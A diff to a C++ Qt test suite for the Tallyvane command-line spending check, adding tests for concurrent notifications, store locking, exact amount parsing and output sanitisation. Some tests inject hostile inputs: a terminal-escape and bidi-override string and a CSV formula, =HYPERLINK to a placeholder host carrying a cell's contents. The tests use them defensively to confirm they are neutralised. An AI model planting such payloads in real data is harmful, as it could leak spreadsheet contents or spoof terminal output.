@@ -1,15 +1,19 @@
 #include "allowance_panel_model.h"
 #include "app_context.h"
 #include "app_root.h"
+#include "cap_warnings.h"
+#include "config_text.h"
+#include "csv_text.h"
 #include "daily_check.h"
 #include "device_identifier.h"
+#include "encoded_config.h"
 #include "fake_credential_store.h"
 #include "home_page_model.h"
-#include "memory_preferences_store.h"
-#include "order_csv.h"
-#include "config_text.h"
-#include "encoded_config.h"
 #include "json.h"
+#include "memory_preferences_store.h"
+#include "money.h"
+#include "order_csv.h"
+#include "sqlite_preferences_store.h"
 #include "stand_in_service.h"
 #include "systemd_user_timer.h"
 #include "wait_for_task.h"
@@ -25,6 +29,8 @@
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
+
+#include <sqlite3.h>
 
 Q_DECLARE_METATYPE(StandInService::Fault)
 
@@ -63,6 +69,66 @@ public slots:
     }
 };
 
+// The desktop's notification service on the private session bus while it lives.
+class ListeningDesktop {
+public:
+    ListeningDesktop() : _bus(QDBusConnection::sessionBus())
+    {
+        _listening = _bus.isConnected() &&
+                     _bus.registerObject(QStringLiteral("/org/freedesktop/Notifications"),
+                                         &listener, QDBusConnection::ExportAllSlots) &&
+                     _bus.registerService(QStringLiteral("org.freedesktop.Notifications"));
+    }
+    ~ListeningDesktop()
+    {
+        _bus.unregisterService(QStringLiteral("org.freedesktop.Notifications"));
+        _bus.unregisterObject(QStringLiteral("/org/freedesktop/Notifications"));
+    }
+    ListeningDesktop(const ListeningDesktop &) = delete;
+    ListeningDesktop &operator=(const ListeningDesktop &) = delete;
+
+    bool listening() const { return _listening; }
+    NotificationListener listener;
+
+private:
+    QDBusConnection _bus;
+    bool _listening = false;
+};
+
+// Another program's connection to the store file, holding its write lock while it lives.
+class OtherProgram {
+public:
+    explicit OtherProgram(const QString &path)
+    {
+        sqlite3_open_v2(QFile::encodeName(path).constData(), &_db, SQLITE_OPEN_READWRITE, nullptr);
+    }
+    ~OtherProgram() { sqlite3_close(_db); }
+    OtherProgram(const OtherProgram &) = delete;
+    OtherProgram &operator=(const OtherProgram &) = delete;
+
+    bool lock() { return sqlite3_exec(_db, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr) == 0; }
+
+private:
+    sqlite3 *_db = nullptr;
+};
+
+// Characters a terminal runs or that reverse a text: C0 but the line feed, DEL and C1, the
+// bidirectional embeddings, overrides and isolates.
+QString firstControl(const QByteArray &bytes)
+{
+    for (const QChar c : QString::fromUtf8(bytes)) {
+        const char16_t u = c.unicode();
+        if ((u < 0x20 && u != u'\n') || (u >= 0x7F && u <= 0x9F) || (u >= 0x202A && u <= 0x202E) ||
+            (u >= 0x2066 && u <= 0x2069))
+            return QStringLiteral("U+%1").arg(int(u), 4, 16, QChar(u'0'));
+    }
+    return QString();
+}
+
+// An address that would clear the screen, retitle the window and reverse what follows.
+const QString hostileText =
+    QStringLiteral("\u001b]0;owned\u0007\u001b[2J\u009b31m12 Lê Lợi\u202Eexe.txt");
+
 } // namespace
 
 // `tallyvane check` in a child process of its own against the stand-in: what it prints, its exit
@@ -73,12 +139,12 @@ class TestCommandLineCheck : public QObject {
     StandInService _standIn;
     std::unique_ptr<QTemporaryDir> _home;
 
-    Outcome runCheck(const QStringList &arguments, const QByteArray &input = {},
-                     const QMap<QString, QString> &settings = {})
+    std::unique_ptr<QProcess> startCheck(const QStringList &arguments, const QByteArray &input,
+                                         const QMap<QString, QString> &settings = {})
     {
-        QProcess process;
-        process.setProgram(QStringLiteral(CHECK_DRIVER));
-        process.setArguments(arguments);
+        auto process = std::make_unique<QProcess>();
+        process->setProgram(QStringLiteral(CHECK_DRIVER));
+        process->setArguments(arguments);
         QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
         environment.insert(QStringLiteral("CHECK_DRIVER_BASE_URL"), _standIn.baseUrl().toString());
         for (auto it = settings.cbegin(); it != settings.cend(); ++it)
@@ -86,22 +152,54 @@ class TestCommandLineCheck : public QObject {
         environment.insert(QStringLiteral("XDG_DATA_HOME"), _home->filePath(QStringLiteral("data")));
         environment.insert(QStringLiteral("XDG_CONFIG_HOME"),
                            _home->filePath(QStringLiteral("config")));
-        process.setProcessEnvironment(environment);
+        process->setProcessEnvironment(environment);
+        process->start();
+        process->write(input);
+        process->closeWriteChannel();
+        return process;
+    }
+
+    // Checks run at once, each with its arguments and standard input.
+    QList<Outcome> runChecks(const QList<QPair<QStringList, QByteArray>> &checks,
+                             const QMap<QString, QString> &settings = {})
+    {
+        std::vector<std::unique_ptr<QProcess>> processes;
+        for (const auto &[arguments, input] : checks)
+            processes.push_back(startCheck(arguments, input, settings));
         // The stand-in answers on this thread: wait in an event loop, never in waitFor...().
         QEventLoop loop;
-        connect(&process, &QProcess::finished, &loop, &QEventLoop::quit);
+        const auto ended = [&processes] {
+            return std::all_of(processes.begin(), processes.end(), [](const auto &process) {
+                return process->state() == QProcess::NotRunning;
+            });
+        };
+        for (const auto &process : processes)
+            connect(process.get(), &QProcess::finished, &loop, [&] {
+                if (ended())
+                    loop.quit();
+            });
         QTimer::singleShot(120000, &loop, &QEventLoop::quit);
-        process.start();
-        process.write(input);
-        process.closeWriteChannel();
-        loop.exec();
-        if (process.state() != QProcess::NotRunning) {
-            process.kill();
-            process.waitForFinished();
-            return {};
+        if (!ended())
+            loop.exec();
+        QList<Outcome> outcomes;
+        for (const auto &process : processes) {
+            if (process->state() != QProcess::NotRunning) {
+                process->kill();
+                process->waitForFinished();
+                outcomes.append(Outcome());
+                continue;
+            }
+            outcomes.append(
+                {process->exitStatus() == QProcess::NormalExit ? process->exitCode() : -1,
+                 process->readAllStandardOutput(), process->readAllStandardError()});
         }
-        return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
-                process.readAllStandardOutput(), process.readAllStandardError()};
+        return outcomes;
+    }
+
+    Outcome runCheck(const QStringList &arguments, const QByteArray &input = {},
+                     const QMap<QString, QString> &settings = {})
+    {
+        return runChecks({{arguments, input}}, settings).constFirst();
     }
 
     Outcome runWithToken(QStringList arguments)
@@ -109,6 +207,26 @@ class TestCommandLineCheck : public QObject {
         arguments.prepend(QStringLiteral("check"));
         arguments.append(QStringLiteral("--token-stdin"));
         return runCheck(arguments, StandInService::demoAccount().accessToken.toUtf8() + "\n");
+    }
+
+    QString storePath() const
+    {
+        return _home->filePath(QStringLiteral("data/Tallyvane/Tallyvane/preferences.sqlite3"));
+    }
+
+    // The daily check's arguments for `account`, with a cap of which this month's total is 85 %.
+    QStringList notifyingCheck(const StandInAccount &account)
+    {
+        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
+        double total = 0.0;
+        for (const QChar code : {u'T', u'P', u'F'})
+            total += _standIn.expected(code, period.start, period.end, account.userId).total;
+        if (total <= 0)
+            return {};
+        QStringList command = timerArguments();
+        command << "--token-stdin"
+                << "--cap" << QString::number(qint64(total / 0.85));
+        return command;
     }
 
     // The arguments the daily timer's unit runs the program with.
@@ -427,8 +545,10 @@ private slots:
 
     void csvOfTheWindowAndTheCommandLineAgree()
     {
-        // Addresses a CSV reader must give back whole: a comma, quotes and a line break.
-        const QString awkward = QStringLiteral("12, Lê \"Lợi\"\nQuận 1");
+        // Addresses a CSV reader must give back whole (a comma, quotes and a line break), once a
+        // spreadsheet can no longer run them nor a terminal their escapes.
+        const QString awkward = QStringLiteral(
+            "=HYPERLINK(\"http://x.invalid/?d=\"&A1)\u001b[2J12, Lê \"Lợi\"\nQuận 1");
         const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
         const StandInAccount account = StandInService::demoAccount();
         const QStringList tripIds =
@@ -488,43 +608,242 @@ private slots:
             rows.append(fields);
         }
         QCOMPARE(rows.value(0), OrderCsv::header());
-        QCOMPARE(rows.mid(1), OrderCsv::rows(OrderCsv::countedOrders(*home.checkRun())));
-        QCOMPARE(rows.value(1).value(3), awkward);
+        QList<QStringList> cells = OrderCsv::rows(OrderCsv::countedOrders(*home.checkRun()));
+        for (QStringList &row : cells)
+            for (QString &field : row)
+                field = CsvText::cell(field);
+        QCOMPARE(rows.mid(1), cells);
+        QCOMPARE(
+            rows.value(1).value(3),
+            QStringLiteral("'=HYPERLINK(\"http://x.invalid/?d=\"&A1)[2J12, Lê \"Lợi\"\nQuận 1"));
     }
 
     void dailyCheckWarnsOncePerThreshold()
     {
-        QDBusConnection bus = QDBusConnection::sessionBus();
-        if (!bus.isConnected())
+        ListeningDesktop desktop;
+        if (!desktop.listening())
             QSKIP("no session bus");
-        NotificationListener listener;
-        QVERIFY(bus.registerObject(QStringLiteral("/org/freedesktop/Notifications"), &listener,
-                                   QDBusConnection::ExportAllSlots));
-        QVERIFY(bus.registerService(QStringLiteral("org.freedesktop.Notifications")));
-        const auto unregister = qScopeGuard([&bus] {
-            bus.unregisterService(QStringLiteral("org.freedesktop.Notifications"));
-            bus.unregisterObject(QStringLiteral("/org/freedesktop/Notifications"));
-        });
-
-        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
-        double total = 0.0;
-        for (const QChar code : {u'T', u'P', u'F'})
-            total += _standIn.expected(code, period.start, period.end,
-                                       StandInService::demoAccount().userId)
-                         .total;
-        QVERIFY(total > 0);
-        // 85 % of the cap spent.
-        const QString cap = QString::number(qint64(total / 0.85));
-
         // The timer's own command, with the token handed over as the test has no stored session.
-        QStringList command = timerArguments();
-        command << "--token-stdin" << "--cap" << cap;
+        const QStringList command = notifyingCheck(StandInService::demoAccount());
+        QVERIFY(!command.isEmpty());
         const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
         QCOMPARE(runCheck(command, token).status, 0);
-        QTRY_COMPARE(listener.titles, QStringList{"Tallyvane: đã dùng 80 % hạn mức"});
+        QTRY_COMPARE(desktop.listener.titles, QStringList{"Tallyvane: đã dùng 80 % hạn mức"});
         QCOMPARE(runCheck(command, token).status, 0);
         QTest::qWait(200);
-        QCOMPARE(listener.titles.size(), 1);
+        QCOMPARE(desktop.listener.titles.size(), 1);
+    }
+
+    void checksAtOnceNotifyOnce()
+    {
+        ListeningDesktop desktop;
+        if (!desktop.listening())
+            QSKIP("no session bus");
+        const QStringList command = notifyingCheck(StandInService::demoAccount());
+        QVERIFY(!command.isEmpty());
+        // Made beforehand: the three meet at the claim, not at the store's making.
+        SqlitePreferencesStore::open(storePath());
+        const QByteArray token = StandInService::demoAccount().accessToken.toUtf8();
+        const QList<Outcome> outcomes =
+            runChecks({{command, token}, {command, token}, {command, token}});
+        for (const Outcome &outcome : outcomes)
+            QVERIFY2(outcome.status == 0, outcome.err.constData());
+        QTRY_COMPARE(desktop.listener.titles, QStringList{"Tallyvane: đã dùng 80 % hạn mức"});
+        QTest::qWait(200);
+        QCOMPARE(desktop.listener.titles.size(), 1);
+    }
+
+    void eachAccountHearsItsOwn()
+    {
+        ListeningDesktop desktop;
+        if (!desktop.listening())
+            QSKIP("no session bus");
+        const QString title = QStringLiteral("Tallyvane: đã dùng 80 % hạn mức");
+        const StandInAccount first = StandInService::demoAccount();
+        const StandInAccount second = StandInService::directAccount();
+        QVERIFY(!notifyingCheck(second).isEmpty());
+        QCOMPARE(runCheck(notifyingCheck(first), first.accessToken.toUtf8()).status, 0);
+        QTRY_COMPARE(desktop.listener.titles, QStringList{title});
+        QCOMPARE(runCheck(notifyingCheck(second), second.accessToken.toUtf8()).status, 0);
+        QTRY_COMPARE(desktop.listener.titles, (QStringList{title, title}));
+        QCOMPARE(runCheck(notifyingCheck(first), first.accessToken.toUtf8()).status, 0);
+        QTest::qWait(200);
+        QCOMPARE(desktop.listener.titles.size(), 2);
+    }
+
+    void noticeBookkeepingNeverStopsTheCheck_data()
+    {
+        QTest::addColumn<QString>("storeFault");
+        QTest::addColumn<bool>("parcelFails");
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QStringList>("heard");
+        QTest::addColumn<QString>("saying");
+        const QString passed = QStringLiteral("Tallyvane: đã dùng 80 % hạn mức");
+        QTest::newRow("store locked by another program")
+            << "locked" << false << 0 << QStringList() << "cannot keep which notices were sent";
+        QTest::newRow("store locked, a service failed")
+            << "locked" << true << 4 << QStringList() << "cannot keep which notices were sent";
+        QTest::newRow("the earlier notice row holding an integer")
+            << "earlier row" << false << 0 << QStringList{passed} << "";
+        QTest::newRow("this threshold's row holding an integer")
+            << "integer row" << false << 0 << QStringList() << "";
+        QTest::newRow("a higher threshold's row holding an odd text")
+            << "higher row" << false << 0 << QStringList() << "";
+    }
+
+    void noticeBookkeepingNeverStopsTheCheck()
+    {
+        QFETCH(QString, storeFault);
+        QFETCH(bool, parcelFails);
+        QFETCH(int, status);
+        QFETCH(QStringList, heard);
+        QFETCH(QString, saying);
+        ListeningDesktop desktop;
+        if (!desktop.listening())
+            QSKIP("no session bus");
+        const StandInAccount account = StandInService::demoAccount();
+        const QStringList command = notifyingCheck(account);
+        QVERIFY(!command.isEmpty());
+        {
+            const auto opened = SqlitePreferencesStore::open(storePath());
+            CapWarnings warnings(*opened.store, account.userId);
+            const QDate periodStart =
+                StandInService::billingPeriod(QDate::currentDate()).start.date();
+            if (storeFault == u"earlier row")
+                opened.store->setInt(QString::fromLatin1(CapWarnings::storeKey), 7);
+            else if (storeFault == u"integer row")
+                opened.store->setInt(warnings.key(periodStart, QStringLiteral("80")), 7);
+            else if (storeFault == u"higher row")
+                opened.store->setString(warnings.key(periodStart, QStringLiteral("100")),
+                                        QStringLiteral("\u0001?"));
+        }
+        OtherProgram other(storePath());
+        if (storeFault == u"locked")
+            QVERIFY(other.lock());
+        if (parcelFails)
+            _standIn.injectFault(parcelHistoryPath(), StandInService::Fault::serverError(), 1000);
+
+        const Outcome outcome = runCheck(command, account.accessToken.toUtf8());
+        QVERIFY2(outcome.status == status, outcome.err.constData());
+        QVERIFY2(outcome.err.contains(saying.toUtf8()), outcome.err.constData());
+        QVERIFY(outcome.out.contains("Tổng cộng"));
+        QTest::qWait(200);
+        QCOMPARE(desktop.listener.titles, heard);
+    }
+
+    void amountsAreWrittenExactlyOrNotAtAll_data()
+    {
+        QTest::addColumn<QByteArray>("amount"); // as the service writes it
+        QTest::addColumn<qint64>("exact");      // -1: not readable
+        QTest::newRow("0") << QByteArray("0") << qint64(0);
+        QTest::newRow("1") << QByteArray("1") << qint64(1);
+        QTest::newRow("652000 written with a fraction") << QByteArray("652000.0") << qint64(652000);
+        QTest::newRow("2^53 - 1") << QByteArray("9007199254740991") << qint64(9007199254740991);
+        QTest::newRow("2^53") << QByteArray("9007199254740992") << qint64(-1);
+        QTest::newRow("2^53 + 1, read as 2^53") << QByteArray("9007199254740993") << qint64(-1);
+        QTest::newRow("2^63") << QByteArray("9223372036854775808") << qint64(-1);
+        QTest::newRow("2^63 as a text") << QByteArray("\"9223372036854775808\"") << qint64(-1);
+        QTest::newRow("1e19") << QByteArray("1e19") << qint64(-1);
+        QTest::newRow("1e308") << QByteArray("1e308") << qint64(-1);
+    }
+
+    // The same order's amount in the JSON, the CSV and the report, or the parcel scan failing.
+    void amountsAreWrittenExactlyOrNotAtAll()
+    {
+        QFETCH(QByteArray, amount);
+        QFETCH(qint64, exact);
+        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
+        const QStringList ids =
+            _standIn.expected(u'P', period.start, period.end, StandInService::demoAccount().userId)
+                .ids;
+        QVERIFY(!ids.isEmpty());
+        const QString id = ids.first();
+        QStringList written;
+        for (const char *format : {"json", "csv", "text"}) {
+            _standIn.injectFault(
+                parcelHistoryPath(),
+                StandInService::Fault::editOrders({id}, QStringLiteral("amount"), amount), 1000);
+            const Outcome outcome =
+                runWithToken({"--services", "P", "--format", QString::fromLatin1(format)});
+            QVERIFY2(outcome.status == (exact < 0 ? 4 : 0), outcome.err.constData());
+            written.append(QString::fromUtf8(outcome.out));
+            if (exact < 0)
+                QVERIFY2(outcome.err.contains("không đọc được"), outcome.err.constData());
+        }
+
+        const Json document = Json::parse(written.at(0).toStdString(), nullptr, false);
+        QVERIFY(document.is_object());
+        const Json &parcels = document["services"][0];
+        Json record;
+        for (const Json &each : parcels["records"])
+            if (each["id"] == id.toStdString())
+                record = each;
+        const QList<QStringList> rows = [&] {
+            QList<QStringList> found;
+            for (const QString &line : written.at(1).split(QStringLiteral("\r\n")))
+                if (line.split(u',').value(2) == id)
+                    found.append(line.split(u','));
+            return found;
+        }();
+        if (exact < 0) {
+            QVERIFY(parcels["failure"].is_string());
+            QVERIFY(record.is_null());
+            QVERIFY(rows.isEmpty());
+            // Named in the failure, not written as an order.
+            QVERIFY(!written.at(2).contains(QStringLiteral("Enga/order id: ") + id));
+            return;
+        }
+        QVERIFY(record["amount"].is_number_integer());
+        QCOMPARE(record["amount"].get<qint64>(), exact);
+        if (exact < 1000000)
+            QVERIFY(document["total"].is_number_integer());
+        QCOMPARE(rows.size(), 1);
+        // Amounts are the last column, and never quoted.
+        QCOMPARE(rows.first().last(), QString::number(exact));
+        // The order's entry in the report ends with its amount.
+        const QString report = written.at(2);
+        const qsizetype entry = report.indexOf(id);
+        QVERIFY(entry >= 0);
+        const qsizetype line = report.indexOf(QStringLiteral("Tổng cộng : "), entry);
+        QVERIFY(line > entry);
+        QCOMPARE(report.mid(line, report.indexOf(u'\n', line) - line),
+                 QStringLiteral("Tổng cộng : ") + Money::format(double(exact)));
+    }
+
+    void nothingFromTheServiceReachesTheTerminalAsAControl()
+    {
+        const StandInService::Period period = StandInService::billingPeriod(QDate::currentDate());
+        const QStringList ids =
+            _standIn.expected(u'P', period.start, period.end, StandInService::demoAccount().userId)
+                .ids;
+        QVERIFY(!ids.isEmpty());
+        const QByteArray hostile =
+            QByteArray::fromStdString(Json(hostileText.toStdString()).dump());
+        QList<Outcome> outcomes;
+        for (const char *format : {"text", "json"}) {
+            _standIn.injectFault(parcelHistoryPath(),
+                                 StandInService::Fault::editOrders(
+                                     ids.mid(0, 1), QStringLiteral("from_address"), hostile),
+                                 1000);
+            _standIn.injectFault(configText(EncodedConfig::pathTripHistory),
+                                 StandInService::Fault::errorCode(500, hostileText), 1000);
+            outcomes.append(
+                runWithToken({"--services", "T,P", "--format", QString::fromLatin1(format)}));
+        }
+        for (const Outcome &outcome : outcomes) {
+            QVERIFY2(outcome.status == 4, outcome.err.constData());
+            QVERIFY2(outcome.err.contains("12 Lê Lợi"), outcome.err.constData());
+            QVERIFY2(firstControl(outcome.err).isEmpty(), outcome.err.toPercentEncoding(" :,"));
+            QVERIFY2(firstControl(outcome.out).isEmpty(), qPrintable(firstControl(outcome.out)));
+        }
+        QVERIFY(outcomes.at(0).out.contains("12 Lê Lợi"));
+        // The JSON escapes them instead: a reader gets the address as the service gave it.
+        const Json document = Json::parse(outcomes.at(1).out.toStdString(), nullptr, false);
+        QVERIFY(document.is_object());
+        QStringList from;
+        for (const Json &record : document["services"][1]["records"])
+            from.append(QString::fromStdString(record["from"]));
+        QVERIFY(from.contains(hostileText));
     }
 
     void helpAndVersionNeedNoService()
